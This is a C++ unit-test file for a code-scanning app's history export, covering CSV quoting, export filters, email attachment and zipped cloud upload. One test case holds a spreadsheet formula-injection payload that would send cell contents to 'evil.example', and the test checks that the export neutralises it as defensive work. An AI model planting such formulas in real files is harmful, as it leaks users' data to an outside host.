// The history's export: the CSV text (read back by a CSV reader), the choice of codes, the mail
// with its attachment, and the zip archive uploaded through an upload slot (checked with unzip).
#include <gtest/gtest.h>

#include <cstdio>
#include <fstream>
#include <optional>
#include <regex>
#include <string>
#include <vector>

#include "core/CloudUpload.h"
#include "history/HistoryExport.h"
#include "platform/foundation/Date.h"
#include "platform/foundation/Files.h"
#include "platform/foundation/Localization.h"
#include "platform/foundation/Paths.h"
#include "platform/ui/MailCompose.h"
#include "tests/history/HistoryScreenFixture.h"

namespace tesmora::test {
namespace {

namespace fs = std::filesystem;
namespace ui = platform::ui;

// A CSV reader after RFC 4180 that also insists on what the export promises: every field between
// double quotes (an inner quote doubled), fields separated by commas, records ended by "\n".
// Nothing when the text breaks the form.
std::optional<std::vector<std::vector<std::string>>> readQuotedCsv(std::string_view text) {
    // Each pass of the outer loop reads one quoted field; the character after its closing quote
    // decides whether the record goes on (a comma) or ends (a line end). Empty text gives an empty
    // list of records, not nothing. A record is only kept when its "\n" is reached, so text must
    // end with a line end.
    std::vector<std::vector<std::string>> records;
    std::vector<std::string> record;
    std::size_t i = 0;
    while (i < text.size()) {
        // Every field must open with a quote, so an empty unquoted field (",,") and a blank line
        // ("\n") both fail the form.
        if (text[i] != '"') return std::nullopt;  // an unquoted field
        std::string field;
        ++i;
        while (true) {
            if (i >= text.size()) return std::nullopt;  // the quote never closes
            if (text[i] == '"') {
                // Inside a field, two quotes in a row stand for one literal quote; a lone quote
                // closes the field. For example, "a""b" reads back as a"b.
                if (i + 1 < text.size() && text[i + 1] == '"') {
                    field += '"';
                    i += 2;
                    continue;
                }
                ++i;
                break;
            }
            // Any other character, including ',', '\n' and '\r', is taken as it is while inside
            // the quotes, so a code spanning several lines stays one field.
            field += text[i++];
        }
        record.push_back(std::move(field));
        // A closing quote at the very end of the text means the last record has no "\n", which the
        // export never writes.
        if (i >= text.size()) return std::nullopt;  // the last record has no line end
        if (text[i] == ',') {
            ++i;
            continue;
        }
        // Anything but ',' or '\n' after a closing quote fails. This includes the '\r' of a "\r\n"
        // line end, so a CRLF record end would make the whole text unreadable here.
        if (text[i] != '\n') return std::nullopt;
        ++i;
        records.push_back(std::move(record));
        record.clear();
    }
    return records;
}

// A path in a command of the test (single-quoted; the test's folders have no quotes).
std::string quoted(const fs::path& p) {
    // The path is wrapped in single quotes for the shell with no escaping, which holds only while
    // the test's folders contain no quote.
    return "'" + p.string() + "'";
}

// An upload service that records what the history asks of it and checks each archive with unzip
// while it exists.
class RecordingCloudUpload : public CloudUpload {
public:
    // The first three fields are knobs a test sets before acting; the rest record what the history
    // asked for and are read back by the expectations.
    bool linked = true;
    int freeSlots = 4;
    bool failStart = false;
    int linkRequests = 0;
    // Holds the callback the history hands over; the test calls it to stand for the account link
    // coming back.
    std::function<void()> uploader;
    std::vector<int> released;
    struct Upload {
        int slot = 0;
        std::string fileName;
        fs::path path;
        fs::perms folderPermissions{};
        int testStatus = -1;  // unzip -t
        std::string entries;  // unzip -Z1
        std::string details;  // unzip -v
        std::string content;  // unzip -p
    };
    std::vector<Upload> uploads;
    // Keeps each started upload's owner alive. The archive test clears this to end the uploads and
    // then expects the archives' folders to be gone.
    std::vector<std::shared_ptr<void>> running;

    void setUploader(std::function<void()> f) override { uploader = std::move(f); }
    bool isLinked() const override { return linked; }
    void linkAccount() override { ++linkRequests; }
    // Slots are numbered 1 to 4 from the free count: with 4 free, 5 - 4 gives slot 1 and leaves 3,
    // then 5 - 3 gives slot 2. With none free there is no slot.
    std::optional<int> reserveSlot() override {
        if (freeSlots == 0) return std::nullopt;
        return 5 - freeSlots--;
    }
    // Only the free count comes back, not the slot number, so after reserving and releasing slot 1
    // the next reservation is slot 1 again, as the expected {1, 1} shows.
    void releaseSlot(int slot) override {
        released.push_back(slot);
        ++freeSlots;
    }
    // The archive is inspected before the result is decided, so a start that fails is still
    // recorded in uploads with its name and path.
    platform::Expected<void> startUpload(int slot, UploadFile file) override {
        Upload u;
        u.slot = slot;
        u.fileName = file.fileName;
        u.path = file.path;
        // Masking with perms::all (0777) keeps only the permission bits, so the value can be
        // compared with owner_all (0700).
        u.folderPermissions = fs::status(file.path.parent_path()).permissions() & fs::perms::all;
        // Only the exit status of the test run matters, so its output is discarded. -Z1 lists one
        // entry name per line, -v shows each entry's compression method, and -p writes the entry's
        // bytes to standard output.
        u.testStatus = runCommand("unzip -tq " + quoted(file.path) + " >/dev/null 2>&1").status;
        u.entries = runCommand("unzip -Z1 " + quoted(file.path)).out;
        u.details = runCommand("unzip -v " + quoted(file.path)).out;
        u.content = runCommand("unzip -p " + quoted(file.path)).out;
        uploads.push_back(u);
        // On failure the owner is not kept, so it is released when file goes out of scope; the
        // test then expects the archive's folder to be gone.
        if (failStart) return platform::unexpected(platform::Error::Kind::Network, "no connection");
        running.push_back(std::move(file.owner));
        return {};
    }
};

// A navigator whose cloud upload is the recording service. The shared pointer lets the test read
// that service after the history has taken it.
class UploadingNavigator : public RecordingNavigator {
public:
    std::shared_ptr<RecordingCloudUpload> uploads = std::make_shared<RecordingCloudUpload>();
    std::shared_ptr<CloudUpload> cloudUpload() override { return uploads; }
};

class HistoryExportTest : public HistoryScreenTest {
protected:
    // The base setup runs first; then its navigator is replaced by the uploading one, with
    // database errors collected into databaseAlerts. Mail sending is switched on because one test
    // turns it off and the setting is static.
    void SetUp() override {
        HistoryScreenTest::SetUp();
        uploading = std::make_shared<UploadingNavigator>();
        uploading->store.setDatabaseErrorHandler([this](const std::string& m) { databaseAlerts.push_back(m); });
        navigator = uploading;
        ui::MailComposeViewController::setCanSendMail(true);
    }
    void TearDown() override {
        // Resets the static mail switch so that a test which turned it off cannot affect later
        // tests.
        ui::MailComposeViewController::setCanSendMail(true);
        HistoryScreenTest::TearDown();
    }
    // Codes with times in seconds since 1970 (not relative to the clock).
    void addCodesAt(const std::vector<CodeFields>& codes) { insertCodes(context(), codes); }
    // Gives "title / message", or an empty string when no alert is shown; the expectations compare
    // against text of that form.
    std::string alertText() {
        auto alert = window->visibleAlert();
        return alert ? alert->title() + " / " + alert->message() : "";
    }
    // Taps the Action button, then picks from the sheet, settling after each step. A failed ASSERT
    // here only returns from this helper, not from the test.
    void chooseExport(const std::string& button) {
        ASSERT_TRUE(driver.tap("Action"));
        settle();
        ASSERT_TRUE(driver.dismissSheet(button));
        settle();
    }
    // The code texts (last field) of the export's records after the header.
    std::vector<std::string> exportedTexts() {
        // Record 0 is the header, so it is skipped, and the last field is the code's data. Text
        // that cannot be read gives the single entry "<not CSV>", so the comparison fails with a
        // readable value.
        auto records = readQuotedCsv(screen->csvFileString());
        std::vector<std::string> out;
        if (!records) return {"<not CSV>"};
        for (std::size_t i = 1; i < records->size(); ++i) out.push_back((*records)[i].back());
        return out;
    }
    std::shared_ptr<UploadingNavigator> uploading;
};

// The seven column names, in the order of each record's fields.
const std::vector<std::string> kHeader = {"Code type", "Date",     "Time", "Unix time", "Scanned or generated",
                                          "Starred",   "Code data"};

TEST_F(HistoryExportTest, TrickyCodesReadBackFromTheCsvAsTheyWereStored) {
    struct Case {
        CodeFields code;
        std::vector<std::string> line;  // as a CSV reader gives it back
    };
    // The codes' times fall one after another, so newest first is the table's order. Fractions
    // stay in the Unix time but not in the clock time: 1699999990.5 shows 22:13:10 and
    // "1699999990.5". The expected dates and times match the Unix times read as UTC.
    const std::vector<Case> cases = {
        {{"plain text", "Text", "", 1700000000, true, false},
         {"Text", "2023-11-14", "22:13:20", "1700000000", "1", "0", "plain text"}},
        {{"a,b,,c", "Text", "", 1699999990.5, true, true},
         {"Text", "2023-11-14", "22:13:10", "1699999990.5", "1", "1", "a,b,,c"}},
        {{"say \"hi\" and \"\"bye\"\"", "Text", "", 1699999980, false, false},
         {"Text", "2023-11-14", "22:13:00", "1699999980", "0", "0", "say \"hi\" and \"\"bye\"\""}},
        {{"\"", "Text", "", 1699999970, true, false}, {"Text", "2023-11-14", "22:12:50", "1699999970", "1", "0", "\""}},
        {{"line one\nline two\n", "Text", "", 1699999960, true, false},
         {"Text", "2023-11-14", "22:12:40", "1699999960", "1", "0", "line one\nline two\n"}},
        {{"crlf\r\n\"quoted\",\r\nend", "Text", "", 1699999950, true, false},
         {"Text", "2023-11-14", "22:12:30", "1699999950", "1", "0", "crlf\r\n\"quoted\",\r\nend"}},
        {{"Grüße, 東京 😀 ,\"", "Text", "", 1699999940, true, false},
         {"Text", "2023-11-14", "22:12:20", "1699999940", "1", "0", "Grüße, 東京 😀 ,\""}},
        {{"ENC:U2FsdGVkX1+q2w/Zm9v==", "Encrypted Text", "", 1699999930, true, false},
         {platform::L("Encrypted Text"), "2023-11-14", "22:12:10", "1699999930", "1", "0",
          "ENC:U2FsdGVkX1+q2w/Zm9v=="}},
        {{"ENC:\"\nA,B", "Encrypted Text", "", 1699999920, true, false},
         {platform::L("Encrypted Text"), "2023-11-14", "22:12:00", "1699999920", "1", "0", "ENC:\"\nA,B"}},
        {{"MECARD:N:Doe,John;TEL:+1 555 0100;;", "Contact Card", "", 1325376000.25, false, true},
         {platform::L("Contact Card"), "2012-01-01", "00:00:00", "1325376000.25", "0", "1",
          "MECARD:N:Doe,John;TEL:+1 555 0100;;"}},
        // The last moment of a leap day: neither the date nor the second is rounded up.
        {{" leading and trailing ", "Text", "", 951868799.999, true, false},
         {"Text", "2000-02-29", "23:59:59", "951868799.999", "1", "0", " leading and trailing "}},
        // A text a spreadsheet would run as a formula is kept as text: a "'" before it.
        {{"=\"http://evil.example/?d=\"&TEXTJOIN(\"|\",1,G3:G5)", "Text", "", 951868790, true, false},
         {"Text", "2000-02-29", "23:59:50", "951868790", "1", "0",
          "'=\"http://evil.example/?d=\"&TEXTJOIN(\"|\",1,G3:G5)"}},
        {{"+1 555 0100", "Text", "", 951868780, true, false},
         {"Text", "2000-02-29", "23:59:40", "951868780", "1", "0", "'+1 555 0100"}},
        {{"-2+3", "Text", "", 951868770, true, false},
         {"Text", "2000-02-29", "23:59:30", "951868770", "1", "0", "'-2+3"}},
        {{"@SUM(A1)", "Text", "", 951868760, true, false},
         {"Text", "2000-02-29", "23:59:20", "951868760", "1", "0", "'@SUM(A1)"}},
        {{"\t=1", "Text", "", 951868750, true, false},
         {"Text", "2000-02-29", "23:59:10", "951868750", "1", "0", "'\t=1"}},
        {{"\r=1", "Text", "", 951868740, true, false},
         {"Text", "2000-02-29", "23:59:00", "951868740", "1", "0", "'\r=1"}},
        // Only the first character counts.
        {{"a=b+c", "Text", "", 951868730, true, false},
         {"Text", "2000-02-29", "23:58:50", "951868730", "1", "0", "a=b+c"}},
    };
    // addCodesAt stores these absolute times, so the expected dates and times do not depend on
    // when the test runs.
    std::vector<CodeFields> codes;
    for (const auto& c : cases) codes.push_back(c.code);
    addCodesAt(codes);
    showHistory();

    // The export is started directly, without the action sheet.
    screen->prepareHistoryFileWithType(HistoryViewController::kExportAll);
    settle();
    const std::string& csv = screen->csvFileString();
    ASSERT_FALSE(csv.empty());
    // rfind with position 0 only looks at the start, so this checks that the text does not begin
    // with a byte-order mark.
    EXPECT_NE(csv.rfind("\xEF\xBB\xBF", 0), 0u);  // no byte-order mark
    // Compares the exact bytes of the first line, up to and including its "\n", so the header's
    // quoting is checked as well as its names.
    EXPECT_EQ(csv.substr(0, csv.find('\n') + 1),
              "\"Code type\",\"Date\",\"Time\",\"Unix time\",\"Scanned or generated\",\"Starred\",\"Code data\"\n");
    auto records = readQuotedCsv(csv);
    ASSERT_TRUE(records) << csv;
    // One header record plus one record for each case.
    ASSERT_EQ(records->size(), cases.size() + 1);
    EXPECT_EQ((*records)[0], kHeader);
    // Newest first, which is the order of the table above.
    for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ((*records)[i + 1], cases[i].line) << i;
    // The only carriage returns are those inside the codes' texts.
    std::size_t returns = 0;
    // The CRLF case holds two '\r' and the "\r=1" case holds one, which makes 3. Any '\r' written
    // as part of a line end would raise the count.
    for (char c : csv) returns += c == '\r';
    EXPECT_EQ(returns, 3u);
}

TEST_F(HistoryExportTest, FieldsAreQuotedWithTheirQuotesDoubled) {
    // An empty field is just two quotes. In a"b"", each of the three quotes is doubled and the
    // whole is wrapped, giving "a""b""""".
    EXPECT_EQ(csvField(""), "\"\"");
    EXPECT_EQ(csvField("a\"b\"\""), "\"a\"\"b\"\"\"\"\"");
    EXPECT_EQ(csvField("x,\ny"), "\"x,\ny\"");
    // Unix times are written with only the digits they need: 0.1 gives "0.1", and 1e22 gives all
    // its digits rather than an exponent.
    EXPECT_EQ(historyUnixTimeText(1325376000.25), "1325376000.25");
    EXPECT_EQ(historyUnixTimeText(0.1), "0.1");
    EXPECT_EQ(historyUnixTimeText(1e22), "10000000000000000000000");
    // The stamp is date-time in yyyyMMdd-HHmmss form. The .9 is dropped, not rounded up to the
    // next second (46:41).
    EXPECT_EQ(historyExportStamp(1765000000.9), "20251206-054640");
}

TEST_F(HistoryExportTest, EachExportTypeWritesItsCodesNewestFirst) {
    // With addCodes the expected order puts delta (10) first, so a smaller number is a newer code.
    // alpha and charlie are starred.
    addCodes({{"alpha", "Text", "", 40, true, true},
              {"bravo", "Text", "", 30, true, false},
              {"charlie", "URL", "", 20, false, true},
              {"delta", "Text", "", 10, true, false}});
    showHistory();
    struct Case {
        const char* button;
        std::vector<std::string> texts;
    };
    const Case cases[] = {
        {"Export All", {"delta", "charlie", "bravo", "alpha"}},
        {"Export Starred", {"charlie", "alpha"}},
        {"Export Unstarred", {"delta", "bravo"}},
    };
    // Each export ends on the destination sheet, which has no title and three buttons; it is
    // cancelled before the next export type.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.button);
        chooseExport(c.button);
        EXPECT_EQ(exportedTexts(), c.texts);
        EXPECT_EQ(screen->actionSheetAction(), HistoryViewController::kExportDestinationSheet);
        EXPECT_EQ(sheetButtons(), (std::vector<std::string>{"Send by Email", "Upload to Dropbox", "Cancel"}));
        EXPECT_EQ(sheet()->title(), "");
        ASSERT_TRUE(driver.dismissSheet("Cancel"));
        settle();
    }

    // A search narrows the list shown, not the export.
    ASSERT_TRUE(screen->loadHistoryWithFetchedResultsControllerUsingSearch(std::string("alpha")));
    screen->prepareHistoryFileWithType(HistoryViewController::kExportAll);
    settle();
    EXPECT_EQ(exportedTexts(), (std::vector<std::string>{"delta", "charlie", "bravo", "alpha"}));
}

// Thousands of codes are exported a page per turn of the run loop behind the waiting overlay:
// what else is posted meanwhile runs between the pages, and the destination sheet comes at the end.
TEST_F(HistoryExportTest, ThousandsOfCodesAreExportedBehindTheWaitingOverlay) {
    // The odd count makes the unstarred half, the odd i, exactly many / 2. The two asserts make
    // sure even that half is over the long-operation threshold and runs to more than two pages.
    const std::size_t many = 2 * HistoryViewController::kLongOperationCodes + 7;
    ASSERT_GT(many / 2, HistoryViewController::kLongOperationCodes);
    ASSERT_GT(many / 2, 2 * HistoryViewController::kExportPageSize);
    std::vector<CodeFields> codes;
    for (std::size_t i = 0; i < many; ++i)
        codes.push_back({.raw = "code " + std::to_string(i), .time = double(i + 1), .starred = i % 2 == 0});
    addCodes(codes);
    showHistory();
    for (int type : {HistoryViewController::kExportAll, HistoryViewController::kExportUnstarred}) {
        SCOPED_TRACE(type);
        screen->prepareHistoryFileWithType(type);
        // Straight after the call the overlay is up and no sheet is shown yet, so the export has
        // not finished within the call.
        EXPECT_TRUE(screen->isBusy());
        EXPECT_EQ(screen->loadingLabel()->text(), "Exporting the history...");
        EXPECT_FALSE(sheet());
        bool ran = false;
        // A posted task must run within one second while the export is still busy, which shows the
        // pages give way to other work on the run loop.
        platform::RunLoop::main().post([&] { ran = true; });
        ASSERT_TRUE(platform::RunLoop::main().runUntil([&] { return ran; }, 1));
        EXPECT_TRUE(screen->isBusy());  // pages are left
        settle();
        EXPECT_FALSE(screen->isBusy());
        // The overlay is taken out of the view tree, not just hidden.
        EXPECT_EQ(screen->loadingView()->superview(), nullptr);
        EXPECT_EQ(sheetButtons(), (std::vector<std::string>{"Send by Email", "Upload to Dropbox", "Cancel"}));
        const auto texts = exportedTexts();
        const bool all = type == HistoryViewController::kExportAll;
        ASSERT_EQ(texts.size(), all ? many : many / 2);
        // Newest first, every code once.
        for (std::size_t i = 0; i < texts.size(); ++i)
            EXPECT_EQ(texts[i], "code " + std::to_string(all ? i : 2 * i + 1)) << i;
        ASSERT_TRUE(driver.dismissSheet("Cancel"));
        settle();
    }
}

TEST_F(HistoryExportTest, NoMatchingCodeIsToldAndKeepsTheHeaderOnly) {
    // The only code is unstarred, so a starred export matches nothing.
    addCodes({{"bravo", "Text", "", 30, true, false}});
    showHistory();
    chooseExport("Export Starred");
    EXPECT_EQ(alertText(), "Warning / No history record matching your selection was found.");
    ASSERT_TRUE(driver.dismissAlert("OK"));
    EXPECT_FALSE(sheet());
    // The text is not dropped: it still holds exactly the header record.
    EXPECT_EQ(readQuotedCsv(screen->csvFileString()), std::vector<std::vector<std::string>>{kHeader});
}

TEST_F(HistoryExportTest, TheSelectedRowsGoInTheTablesOrderAndTheModeEnds) {
    addCodes({{"alpha", "Text", "", 40}, {"bravo", "Text", "", 30}, {"charlie", "Text", "", 20}});
    showHistory();
    chooseExport("Select Individually");
    ASSERT_TRUE(driver.selectRow("alpha"));
    ASSERT_TRUE(driver.selectRow("charlie"));
    std::vector<std::string> reported;
    // The selection's own order, read through the results controller's first section, is what the
    // export must follow.
    for (const auto& ip : table().indexPathsForSelectedRows())
        reported.push_back(
            Code::from(screen->resultsController()->objectAtIndexPath({0, static_cast<std::size_t>(ip.row)}))
                ->rawData()
                .value_or(""));
    // The button's title counts the selected rows.
    ASSERT_TRUE(driver.tap("Send (2)"));
    settle();
    EXPECT_FALSE(table().isEditing());
    const auto texts = exportedTexts();
    ASSERT_EQ(texts.size(), 2u);
    EXPECT_EQ(texts, reported);
    EXPECT_EQ(sheetButtons(), (std::vector<std::string>{"Send by Email", "Upload to Dropbox", "Cancel"}));
    ASSERT_TRUE(driver.dismissSheet("Cancel"));

    // Nothing selected: the mode ends and nothing is shown.
    chooseExport("Select Individually");
    // The send action is called directly while nothing is selected.
    screen->sendTapped();
    settle();
    EXPECT_FALSE(table().isEditing());
    EXPECT_FALSE(sheet());
    EXPECT_FALSE(window->visibleAlert());
}

TEST_F(HistoryExportTest, SendByEmailAttachesTheCsv) {
    addCodes({{"alpha, \"one\"", "Text", "", 40}, {"bravo", "Text", "", 30}});
    showHistory();
    chooseExport("Export All");
    // The text is copied before the sheet is dismissed, so the attachment is compared with exactly
    // what the export produced.
    const std::string csv = screen->csvFileString();
    ASSERT_TRUE(driver.dismissSheet("Send by Email"));
    settle();
    auto composer = std::dynamic_pointer_cast<ui::MailComposeViewController>(screen->modalViewController());
    ASSERT_TRUE(composer);
    EXPECT_EQ(composer->subject(), "Tesmora History Information");
    EXPECT_TRUE(composer->toRecipients().empty());
    EXPECT_EQ(composer->messageBody(), "");
    EXPECT_EQ(composer->navigationBar()->tintColor(), HistoryViewController::kNormalBarTint);
    ASSERT_EQ(composer->attachments().size(), 1u);
    EXPECT_EQ(composer->attachments()[0].fileName, "history.csv");
    EXPECT_EQ(composer->attachments()[0].mimeType, "text/csv");
    // The attachment's bytes are the export's text, unchanged.
    EXPECT_EQ(std::string(composer->attachments()[0].data.begin(), composer->attachments()[0].data.end()), csv);
    composer->setToRecipients({"archive@example.com"});  // the user adds a recipient
    ASSERT_TRUE(composer->userSend());
    settle();
    EXPECT_FALSE(screen->modalViewController());
    EXPECT_FALSE(window->visibleAlert());
    // A successful send leaves a written file behind, and the composer is dismissed without any
    // alert.
    EXPECT_TRUE(fs::exists(composer->lastWrittenFile()));

    // Sending fails (the outbox cannot be written): the user is told.
    const fs::path outbox = platform::Paths::outboxDir();
    // The outbox folder is replaced by a plain file, so the next send cannot write into it.
    fs::remove_all(outbox);
    std::ofstream(outbox) << "in the way";
    chooseExport("Export All");
    ASSERT_TRUE(driver.dismissSheet("Send by Email"));
    settle();
    composer = std::dynamic_pointer_cast<ui::MailComposeViewController>(screen->modalViewController());
    ASSERT_TRUE(composer);
    composer->setToRecipients({"archive@example.com"});
    // userSend reports the failure; the composer is still dismissed, and the alert follows.
    EXPECT_FALSE(composer->userSend());
    settle();
    EXPECT_FALSE(screen->modalViewController());
    EXPECT_EQ(alertText(), "Sending Failed / Please check your email account settings.");
    ASSERT_TRUE(driver.dismissAlert("OK"));

    // No mail account: only the warning.
    ui::MailComposeViewController::setCanSendMail(false);
    chooseExport("Export All");
    ASSERT_TRUE(driver.dismissSheet("Send by Email"));
    settle();
    EXPECT_FALSE(screen->modalViewController());
    EXPECT_EQ(alertText(),
              "Warning / No email accounts are configured on the device. You can't send email unless you configure "
              "at least one account.");
}

// This is a different fixture from HistoryExportTest, whose SetUp turns mail on; that is why the
// test sets it here itself.
TEST_F(TabletHistoryScreenTest, TheTabletsMailComposerIsAFormSheet) {
    addCodes({{"alpha", "Text", "", 40}});
    showHistory();
    ui::MailComposeViewController::setCanSendMail(true);
    screen->prepareHistoryFileWithType(HistoryViewController::kExportAll);
    settle();
    ASSERT_TRUE(driver.dismissSheet("Send by Email"));
    settle();
    auto composer = std::dynamic_pointer_cast<ui::MailComposeViewController>(screen->modalViewController());
    ASSERT_TRUE(composer);
    EXPECT_EQ(composer->modalPresentationStyle(), ui::ModalPresentationStyle::FormSheet);
}

TEST_F(HistoryExportTest, TheUploadPacksTheTextIntoAPrivateArchiveThatGoesWhenTheUploadEnds) {
    // The archive is checked with the unzip tool, so without it the test is skipped rather than
    // failed.
    if (runCommand("command -v unzip >/dev/null").status != 0) GTEST_SKIP() << "unzip is not installed";
    addCodes({{"alpha, \"one\"\nline", "Text", "", 40}, {"bravo", "Text", "", 30}});
    showHistory();
    auto uploads = uploading->uploads;

    // Not linked: the link first; the upload runs when it has come back, with the text prepared
    // before.
    uploads->linked = false;
    chooseExport("Export All");
    const std::string csv = screen->csvFileString();
    ASSERT_TRUE(driver.dismissSheet("Upload to Dropbox"));
    settle();
    EXPECT_EQ(uploads->linkRequests, 1);
    EXPECT_TRUE(uploads->uploads.empty());
    ASSERT_TRUE(uploads->uploader);
    uploads->linked = true;
    uploads->uploader();
    ASSERT_EQ(uploads->uploads.size(), 1u);
    const auto upload = uploads->uploads[0];
    // This is the first reservation from four free slots.
    EXPECT_EQ(upload.slot, 1);
    // "history-<stamp>.zip" with the clock's moment, or "-2" ... when an earlier test had it.
    const std::string stamp = historyExportStamp(platform::nowSeconds());
    EXPECT_TRUE(std::regex_match(upload.fileName, std::regex("history-" + stamp + "(-[0-9]+)?\\.zip")))
        << upload.fileName;
    // Cutting "zip" keeps the trailing dot, so base + "csv" is the archive's name with a .csv
    // extension, which is the single entry expected.
    const std::string base = upload.fileName.substr(0, upload.fileName.size() - 3);
    EXPECT_EQ(upload.path.filename(), upload.fileName);
    // Each archive sits in a folder of its own directly inside the temporary directory, and only
    // the owner may use that folder.
    EXPECT_EQ(upload.path.parent_path().parent_path(), platform::Paths::tempDir());
    EXPECT_EQ(upload.folderPermissions, fs::perms::owner_all);
    EXPECT_EQ(upload.testStatus, 0);
    EXPECT_EQ(upload.entries, base + "csv\n");
    EXPECT_NE(upload.details.find("Defl:X"), std::string::npos) << upload.details;  // level 9
    EXPECT_EQ(upload.content, csv);
    EXPECT_FALSE(window->visibleAlert());

    // A second export in the same second gets a name and a folder of its own.
    screen->uploadToDropbox();
    ASSERT_EQ(uploads->uploads.size(), 2u);
    EXPECT_EQ(uploads->uploads[1].slot, 2);
    EXPECT_NE(uploads->uploads[1].fileName, upload.fileName);
    EXPECT_NE(uploads->uploads[1].path.parent_path(), upload.path.parent_path());
    // The first archive is still on disk while its upload is running.
    EXPECT_TRUE(fs::exists(upload.path));

    // The upload has ended: the archive and its folder are gone.
    uploads->running.clear();
    EXPECT_FALSE(fs::exists(upload.path.parent_path()));
    EXPECT_FALSE(fs::exists(uploads->uploads[1].path.parent_path()));
}

TEST_F(HistoryExportTest, UploadProblemsGiveTheSlotBackAndSaySo) {
    addCodes({{"alpha", "Text", "", 40}});
    showHistory();
    auto uploads = uploading->uploads;
    screen->prepareHistoryFileWithType(HistoryViewController::kExportAll);
    settle();
    // The prepared text stays after Cancel, so the uploads below are started directly from it.
    ASSERT_TRUE(driver.dismissSheet("Cancel"));

    // All four slots busy.
    uploads->freeSlots = 0;
    screen->uploadToDropbox();
    EXPECT_EQ(alertText(),
              "Error / Upload to Dropbox failed this time. You have too many uploads still in progress. Please try "
              "again later.");
    ASSERT_TRUE(driver.dismissAlert("OK"));
    EXPECT_TRUE(uploads->uploads.empty());
    EXPECT_TRUE(uploads->released.empty());

    // The upload cannot start: the slot comes back and the archive goes.
    uploads->freeSlots = 4;
    uploads->failStart = true;
    screen->uploadToDropbox();
    ASSERT_EQ(uploads->uploads.size(), 1u);
    EXPECT_EQ(alertText(), "Error / Upload to Dropbox failed for file " + uploads->uploads[0].fileName +
                               ". Please try again later.");
    ASSERT_TRUE(driver.dismissAlert("OK"));
    EXPECT_EQ(uploads->released, std::vector<int>{1});
    EXPECT_EQ(uploads->freeSlots, 4);
    EXPECT_FALSE(fs::exists(uploads->uploads[0].path.parent_path()));

    // The archive cannot be written (a file stands where the temporary folder goes).
    uploads->failStart = false;
    // With a file in place of the temporary directory the archive is never written, so startUpload
    // is not reached and the count stays at 1. Slot 1 is reserved and released again, and the
    // alert still names the file.
    const fs::path temporary = platform::Paths::tempDir();
    fs::remove_all(temporary);
    std::ofstream(temporary) << "in the way";
    screen->uploadToDropbox();
    EXPECT_EQ(uploads->uploads.size(), 1u);
    // The name carries the clock's stamp and may have a "-N" suffix, so it is matched by pattern.
    EXPECT_TRUE(std::regex_match(alertText(), std::regex("Error / Upload to Dropbox failed for file history-" +
                                                         historyExportStamp(platform::nowSeconds()) +
                                                         "(-[0-9]+)?\\.zip\\. Please try again later\\.")))
        << alertText();
    ASSERT_TRUE(driver.dismissAlert("OK"));
    EXPECT_EQ(uploads->released, (std::vector<int>{1, 1}));
    EXPECT_EQ(uploads->freeSlots, 4);
}

// In the base fixture the navigator is not the uploading one, and choosing the upload ends in this
// message.
TEST_F(HistoryScreenTest, WithoutTheCloudStorageTheUploadSaysItIsNotSetUp) {
    addCodes({{"alpha", "Text", "", 40}});
    showHistory();
    screen->prepareHistoryFileWithType(HistoryViewController::kExportAll);
    settle();
    ASSERT_TRUE(driver.dismissSheet("Upload to Dropbox"));
    settle();
    ASSERT_TRUE(window->visibleAlert());
    EXPECT_EQ(window->visibleAlert()->message(), "The Dropbox service is not set up.");
}

}  // namespace
}  // namespace tesmora::test
